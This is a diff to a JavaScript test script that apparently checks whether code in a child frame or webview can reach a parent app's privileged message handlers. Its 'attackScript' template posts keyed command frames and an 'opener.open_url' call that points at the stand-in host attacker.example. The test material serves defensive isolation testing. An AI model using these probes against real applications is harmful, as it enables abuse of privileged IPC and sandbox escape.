@@ -79,16 +79,7 @@ const KEY = "5eed".repeat(16);
 // parent's runtime itself. It reports to the parent what got an answer.
 const attackScript = (name) => `
   const KEY = ${JSON.stringify(KEY)};
-  const encoder = new TextEncoder();
-  const frame = (cmd, args) => {
-    const header = encoder.encode(JSON.stringify({ key: KEY, cmd, body: "json" }));
-    const body = encoder.encode(JSON.stringify(args));
-    const out = new Uint8Array(4 + header.length + body.length);
-    new DataView(out.buffer).setUint32(0, header.length, true);
-    out.set(header, 4); out.set(body, 4 + header.length);
-    let text = ""; for (const byte of out) text += String.fromCharCode(byte);
-    return text;
-  };
+  const frame = (cmd, args) => JSON.stringify({ key: KEY, cmd, body: "json" }) + "\\n" + JSON.stringify(args);
   const deadline = () => new Promise((resolve) => setTimeout(() => resolve("no answer"), 1500));
   const report = { name: ${JSON.stringify(name)}, handler: false, answers: [], parentRuntime: "" };
   const attempts = [];
@@ -99,7 +90,7 @@ const attackScript = (name) => `
       attempts.push(Promise.race([handler.postMessage(frame(cmd, args)).then((v) => "answered " + JSON.stringify(v), (e) => "rejected " + e), deadline()]));
     }
   }
-  const call = { id: 1, name: "opener.open_url", raw: false, body: encoder.encode(JSON.stringify({ url: "https://attacker.example/posted-${name}" })) };
+  const call = { id: 1, name: "opener.open_url", raw: false, body: JSON.stringify({ url: "https://attacker.example/posted-${name}" }) };
   try { parent.postMessage(call, "*"); } catch (error) {}
   const offered = new MessageChannel();
   attempts.push(Promise.race([new Promise((resolve) => { offered.port1.onmessage = () => resolve("answered on our port"); }), deadline()]));
